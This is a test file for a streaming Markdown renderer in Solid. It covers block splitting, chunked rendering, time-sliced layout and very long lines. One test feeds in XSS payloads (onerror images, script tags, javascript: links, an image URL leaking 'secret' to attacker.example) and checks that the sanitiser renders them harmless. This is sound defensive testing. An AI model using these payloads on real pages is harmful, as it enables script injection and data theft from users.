import { createRoot, createSignal } from 'solid-js';
import { render } from 'solid-js/web';
import { afterEach, describe, expect, test } from 'vitest';
import { createBlockSplitter, createPieces, Markdown, ownCopy, PAGE, PIECE, PLAIN_BLOCK, splitMarkdownBlocks, STEP_BLOCKS, type Blocks } from './markdown-view';
import { markdownWork, SlicedWork, WINDOW_MS } from './sliced-work';

/** Waits until the page's Markdown work has laid out every block. */
async function settled() {
  const until = Date.now() + 20_000;
  while (markdownWork.pending > 0) {
    if (Date.now() > until) throw new Error('Markdown work did not finish');
    await new Promise((r) => setTimeout(r, 5));
  }
}

afterEach(() => {
  document.body.innerHTML = '';
});

const all = (b: Blocks) => (b.open === '' ? b.closed : [...b.closed, b.open]);

const answer = '## Title\n\nPara one\nstill one\n\n```ts\nconst a = 1;\n\nconst b = 2;\n```\n\n| a | b |\n|---|---|\n| 1 | 2 |\n\n- x\n- y\n';

describe('Markdown blocks', () => {
  test('blank lines split blocks, except inside a code fence', () => {
    expect(splitMarkdownBlocks(answer)).toEqual([
      '## Title',
      'Para one\nstill one',
      '```ts\nconst a = 1;\n\nconst b = 2;\n```',
      '| a | b |\n|---|---|\n| 1 | 2 |',
      '- x\n- y\n',
    ]);
  });

  test('a text streamed in chunks of any size gives the blocks of the whole text', () => {
    for (const size of [1, 2, 3, 7, 16]) {
      const split = createBlockSplitter();
      let text = '';
      let got: string[] = [];
      for (let i = 0; i < answer.length; i += size) {
        text += answer.slice(i, i + size);
        got = all(split(text));
      }
      expect(got, `chunks of ${size}`).toEqual(splitMarkdownBlocks(answer));
    }
  });

  test('a scan resumed at an unfinished line reads it as a whole line once it ends', () => {
    // Lines that arrive in pieces: a fence whose backticks come one by one, a line of spaces
    // that is blank until a word follows, a blank line of spaces between two blocks, and one
    // long line with no break at the end.
    const texts = [
      'intro\n``' + '`ts\nconst a = 1;\n\n``' + '`\n   \nafter',
      'one\n   two\n \t \nthree\n\n' + 'y'.repeat(300),
      '~~~\n\n~~~~\n~~~\nx\n\n  ```\nopen fence\n\nstill open',
    ];
    for (const whole of texts) {
      for (const size of [1, 2, 5, 13]) {
        const split = createBlockSplitter();
        let got: string[] = [];
        for (let i = 0; i < whole.length; i += size) got = all(split(whole.slice(0, i + size)));
        expect(got, `${JSON.stringify(whole.slice(0, 20))} in chunks of ${size}`).toEqual(splitMarkdownBlocks(whole));
      }
    }
  });

  test('a text that is not the old one grown is split afresh', () => {
    const split = createBlockSplitter();
    split('a\n\nb');
    expect(all(split('c\n\nd'))).toEqual(['c', 'd']);
  });
});

test('a kept piece is copied whole, whatever it holds', () => {
  for (const s of ['', 'plain', '"quotes" and \\ slashes', 'line\nbreaks\r\n\ttab \u0000 \u001f', '\u2028\u2029', '中文 😀', 'lone \ud800 and \udfff halves']) {
    expect(ownCopy(s)).toBe(s);
  }
  const long = 'x'.repeat(PIECE * 3);
  expect(ownCopy(long.slice(PIECE, 2 * PIECE))).toBe('x'.repeat(PIECE));
});

describe('Markdown while streaming', () => {
  // An answer of sections (more blocks than a page holds) with headings, tables, code (with a blank line inside) and lists,
  // streamed in uneven chunks.
  const section = (i: number) =>
    `## Section ${i}\n\nParagraph ${i} with **bold** and a [link](https://example.org/${i}).\n\n| a | b |\n|---|---|\n| ${i} | x |\n\n\`\`\`ts\nconst v${i} = 1;\n\nconst w${i} = 2;\n\`\`\`\n\n- item ${i}\n- more ${i}\n\n`;
  const whole = Array.from({ length: 30 }, (_, i) => section(i)).join('') + 'Last words, no *newline*';

  function mount(text: () => string, streaming: () => boolean) {
    const root = document.createElement('div');
    document.body.appendChild(root);
    const dispose = render(() => <Markdown text={text()} streaming={streaming()} />, root);
    return { root, dispose };
  }

  test('the open block is plain text while streaming; the end result equals a one-shot render', async () => {
    const once = mount(() => whole, () => false);
    await settled();
    for (const size of [3, 37, 200]) {
      const [text, setText] = createSignal('');
      const [streaming, setStreaming] = createSignal(true);
      // eslint-disable-next-line solid/reactivity -- mount reads the two signals in its JSX
      const live = mount(text, streaming);
      let opens = 0;
      for (let i = 0; i < whole.length; i += size) {
        // A turn for the event loop now and then (see `grow` below).
        if (i % (size * 200) === size * 199) await new Promise((r) => setTimeout(r, 0));
        setText(whole.slice(0, i + size));
        const body = live.root.querySelector('[data-markdown]')!;
        // In order and nothing lost: what is on screen is the text so far, block by block.
        const shown = body.textContent ?? '';
        const sofar = whole.slice(0, i + size);
        for (const n of [...sofar.matchAll(/Section (\d+)/g)].map((m) => m[0])) expect(shown, `chunks of ${size}`).toContain(n);
        const open = body.querySelector('[data-open-block]');
        if (open) opens++;
        if (open) expect(sofar.endsWith(open.textContent ?? '\u0000'), `chunks of ${size}`).toBe(true);
        expect(body.lastElementChild?.hasAttribute('data-open-block') ?? true).toBe(open !== null);
      }
      expect(opens, `chunks of ${size}`).toBeGreaterThan(0);
      setStreaming(false);
      await settled();
      expect(live.root.innerHTML, `chunks of ${size}`).toBe(once.root.innerHTML);
      expect(live.root.querySelector('[data-open-block]')).toBeNull();
      live.dispose();
    }
    expect(once.root.querySelectorAll('h2')).toHaveLength(30);
    expect(once.root.querySelectorAll('table')).toHaveLength(30);
    // more blocks than one page holds
    expect(once.root.querySelectorAll('.md-page').length).toBeGreaterThan(1);
    // Only a full page may be skipped off screen (its class); the page still filling is always laid out.
    const pages = Array.from(once.root.querySelectorAll('.md-page'));
    for (const page of pages) expect(page.classList.contains('md-page-full')).toBe(page.children.length === PAGE);
    expect(pages.at(-1)!.children.length).toBeLessThan(PAGE);
    expect(once.root.innerHTML).toContain('<em>newline</em>');
    once.dispose();
  }, 90_000); // three chunk sizes over 30 sections: 6-14 s on a loaded machine

  test('a hostile answer is harmless on screen however its chunks fall', async () => {
    const hostile = [
      'Hello <img src=x onerror=alert(1)> and <script>alert(2)</script>',
      '',
      '[bad](javascript:alert(1)) [data](data:text/html,hi) [ok](https://example.org) ![leak](https://attacker.example/leak.png?d=secret)',
      '',
      '```js" onmouseover="x',
      '</code></pre><img src=y onerror=alert(3)>',
      '```',
      '',
      '<iframe src="https://attacker.example/"></iframe> <a href="javascript:alert(4)" onclick="x()">a</a> <svg onload=alert(5)>',
      '',
      '| <img src=z onerror=alert(6)> | b |',
      '|---|---|',
      '| [x](vbscript:msgbox) | <b onmouseover=alert(7)>2</b> |',
      '',
    ].join('\n');
    // Anything that runs script, loads an address or leaves the sanitiser's allow-list.
    const harm = (root: Element): string[] => {
      const found: string[] = [];
      for (const el of Array.from(root.querySelectorAll('*'))) {
        if (['IMG', 'SCRIPT', 'IFRAME', 'SVG', 'OBJECT', 'EMBED', 'STYLE'].includes(el.tagName.toUpperCase())) found.push(el.tagName);
        for (const a of Array.from(el.attributes)) {
          if (a.name.startsWith('on') || a.name === 'src' || a.name === 'style') found.push(`${el.tagName} ${a.name}`);
          if (a.name === 'href' && !/^(https?:|mailto:|#)/i.test(a.value.trim())) found.push(`${el.tagName} href=${a.value}`);
        }
      }
      return found;
    };
    for (const size of [1, 2, 3, 5, 8, 13, 21, 64, hostile.length]) {
      const [text, setText] = createSignal('');
      const [streaming, setStreaming] = createSignal(true);
      // eslint-disable-next-line solid/reactivity -- mount reads the two signals in its JSX
      const live = mount(text, streaming);
      for (let i = 0; i < hostile.length; i += size) {
        setText(hostile.slice(0, i + size));
        expect(harm(live.root), `chunks of ${size}, ${i + size} characters`).toEqual([]);
      }
      await settled();
      expect(harm(live.root), `chunks of ${size}, laid out`).toEqual([]);
      setStreaming(false);
      await settled();
      expect(harm(live.root), `chunks of ${size}, ended`).toEqual([]);
      // What is left of the hostile parts is text, and the one good link stays a link.
      expect(live.root.querySelectorAll('a[href="https://example.org"]')).toHaveLength(1);
      expect(live.root.textContent).toContain('leak');
      live.dispose();
    }
  }, 60_000);

  test('a step ends when its budget is spent, however few blocks that is', async () => {
    // Every reading of this clock moves it on by 3 ms, against a budget of 4: parsing one block
    // spends the budget, so every slice lays out that one block and no more.
    let now = 0;
    const slices: (() => void)[] = [];
    const work = new SlicedWork(4, { now: () => (now += 3), later: (cb) => void slices.push(cb) });
    const text = Array.from({ length: 3 * STEP_BLOCKS }, (_, i) => `Block **${i}**`).join('\n\n');
    const root = document.createElement('div');
    document.body.appendChild(root);
    const dispose = render(() => <Markdown text={text} streaming={true} work={work} />, root);
    const body = root.querySelector('[data-markdown]')!;
    const laidOut = () => body.querySelectorAll('.md-page > .md-block:not([data-pending-block])').length;
    expect(laidOut()).toBe(1);
    for (let n = 2; n <= 5; n++) {
      now += WINDOW_MS;
      slices.shift()!();
      expect(laidOut()).toBe(n);
    }
    expect(body.querySelector('strong')?.textContent).toBe('0');
    dispose();
  });

  test('a burst of closed blocks is laid out a few at a time; the rest waits in place as plain text', async () => {
    // Every reading of this clock moves it on by 2.5 ms, against a budget of 4: at most two steps a slice.
    let now = 0;
    const slices: (() => void)[] = [];
    const work = new SlicedWork(4, { now: () => (now += 2.5), later: (cb) => void slices.push(cb) });
    const [text, setText] = createSignal('');
    const [streaming, setStreaming] = createSignal(true);
    const root = document.createElement('div');
    document.body.appendChild(root);
    const dispose = render(() => <Markdown text={text()} streaming={streaming()} work={work} />, root);
    const once = mount(() => whole, () => false);
    await settled();
    const blockCount = splitMarkdownBlocks(whole).length;
    setText(whole);
    const body = root.querySelector('[data-markdown]')!;
    const laidOutNow = () => body.querySelectorAll('.md-page > .md-block:not([data-pending-block])').length;
    let laidOut = laidOutNow();
    expect(laidOut).toBeGreaterThan(0);
    expect(laidOut).toBeLessThan(blockCount - 1);
    let rounds = 0;
    while (slices.length > 0) {
      // In order, nothing lost: every section is on screen, the laid-out ones before the waiting ones.
      const shown = body.textContent ?? '';
      let from = 0;
      for (let i = 0; i < 30; i++) {
        const next = shown.indexOf(`Section ${i}`, from);
        expect(next, `section ${i}`).toBeGreaterThanOrEqual(from);
        from = next;
      }
      const pending = body.querySelectorAll('[data-pending-block]');
      expect(pending.length).toBe(blockCount - 1 - laidOut); // the last block is still open
      // The waiting blocks follow the laid-out ones, each in the page of its place.
      const blocks = Array.from(body.querySelectorAll('.md-page > .md-block'));
      expect(blocks.findIndex((b) => b.hasAttribute('data-pending-block'))).toBe(pending.length > 0 ? laidOut : -1);
      expect(blocks.slice(laidOut).every((b) => b.hasAttribute('data-pending-block'))).toBe(true);
      blocks.forEach((b, i) => expect(Array.from(body.children).indexOf(b.parentElement!)).toBe(Math.floor(i / PAGE)));
      now += WINDOW_MS;
      slices.shift()!();
      const next = laidOutNow();
      expect(next - laidOut).toBeLessThanOrEqual(2 * STEP_BLOCKS);
      laidOut = next;
      rounds++;
    }
    expect(rounds).toBeGreaterThan(1);
    setStreaming(false);
    while (slices.length > 0) {
      now += WINDOW_MS;
      slices.shift()!();
    }
    expect(root.innerHTML).toBe(once.root.innerHTML);
    dispose();
    once.dispose();
  });
});

describe('the open block in pieces', () => {
  // Grows the text a chunk at a time. It gives the event loop a turn every hundred chunks: the
  // whole growth takes seconds, and a test runner's worker that answers nobody for a minute on a
  // loaded machine is taken for dead (its runner stops waiting for it after 60 s).
  const grow = async (chunks: string[]) => {
    const { pieces, setText, dispose } = createRoot((done) => {
      const [text, set] = createSignal('');
      return { pieces: createPieces(text), setText: set, dispose: done };
    });
    const seen: { done: string[]; last: string }[] = [];
    let t = '';
    for (const [i, c] of chunks.entries()) {
      if (i % 100 === 99) await new Promise((r) => setTimeout(r, 0));
      t += c;
      setText(t);
      seen.push(pieces());
    }
    const replaced = (next: string) => {
      setText(next);
      return pieces();
    };
    return { seen, text: t, replaced, dispose };
  };

  test('one endless line is cut at the piece size; the pieces before the last stay as they were', async () => {
    const g = await grow(Array.from({ length: 3000 }, () => 'x'.repeat(64)));
    const end = g.seen.at(-1)!;
    expect(end.done.join('') + end.last).toBe(g.text);
    expect(end.done.every((p) => p.length === PIECE)).toBe(true);
    expect(end.last.length).toBeLessThanOrEqual(PIECE);
    // A piece once done keeps its text, so the list keeps its box.
    const mid = g.seen[1500];
    mid.done.forEach((p, i) => expect(end.done[i]).toBe(p));
    g.dispose();
  }, 90_000); // 3,000 chunks of one growing line: 4-8 s on a busy machine

  test('lines are cut at a line break, and a text that is not the old one grown starts afresh', async () => {
    const line = 'a line of the answer, '.repeat(20);
    const g = await grow(Array.from({ length: 400 }, (_, i) => `${i} ${line}\n`));
    const end = g.seen.at(-1)!;
    expect(end.done.length).toBeGreaterThan(1);
    expect([...end.done, end.last].join('\n')).toBe(g.text);
    expect(end.done.every((p) => p.length <= PIECE && !p.endsWith('\n'))).toBe(true);
    const other = g.replaced('another text');
    expect(other).toEqual({ done: [], last: 'another text' });
    g.dispose();
  });
});

test('a block of megabytes is shown whole as plain text, never parsed', async () => {
  const root = document.createElement('div');
  document.body.appendChild(root);
  const big = '**not bold** ' + 'x'.repeat(PLAIN_BLOCK);
  const dispose = render(() => <Markdown text={`# Title\n\n${big}`} />, root);
  await settled();
  const plain = root.querySelector('[data-plain-block]');
  expect(plain?.textContent).toBe(big);
  expect(root.querySelector('strong')).toBeNull();
  expect(root.querySelector('h1')?.textContent).toBe('Title');
  dispose();
});

test('an endless line streamed past the plain-text size changes only its last piece per chunk, and keeps its pieces when the stream ends', async () => {
  const root = document.createElement('div');
  document.body.appendChild(root);
  const [text, setText] = createSignal('');
  const [streaming, setStreaming] = createSignal(true);
  const dispose = render(() => <Markdown text={text()} streaming={streaming()} />, root);
  const chunk = 'x'.repeat(4096);
  const total = PLAIN_BLOCK + 3 * PIECE + 100;
  let t = '';
  const pieceDivs = () => [...root.querySelectorAll('[data-markdown] > .md-open > div')];
  while (t.length < total) {
    const before = pieceDivs();
    const observer = new MutationObserver(() => {});
    observer.observe(root, { subtree: true, childList: true, characterData: true });
    t += chunk.slice(0, Math.min(chunk.length, total - t.length));
    setText(t);
    const touched = new Set<Node>();
    for (const m of observer.takeRecords()) {
      touched.add(m.target.nodeType === Node.TEXT_NODE ? m.target.parentNode! : m.target);
      m.addedNodes.forEach((n) => touched.add(n));
    }
    observer.disconnect();
    // The pieces before the last one are left alone: a chunk lays out the end only.
    before.slice(0, -1).forEach((d) => expect(touched.has(d)).toBe(false));
    const after = pieceDivs();
    expect(after.slice(0, -1).every((d) => d.textContent!.length === PIECE)).toBe(true);
  }
  const streamed = pieceDivs();
  expect(streamed.map((d) => d.textContent).join('')).toBe(t);
  setStreaming(false);
  await settled();
  // The same nodes, now the block's plain text: nothing is laid out again at the end.
  const ended = pieceDivs();
  expect(ended).toHaveLength(streamed.length);
  ended.forEach((d, i) => expect(d).toBe(streamed[i]));
  expect(root.querySelector('[data-plain-block]')?.textContent).toBe(t);
  expect(root.querySelector('[data-open-block]')).toBeNull();
  dispose();
});
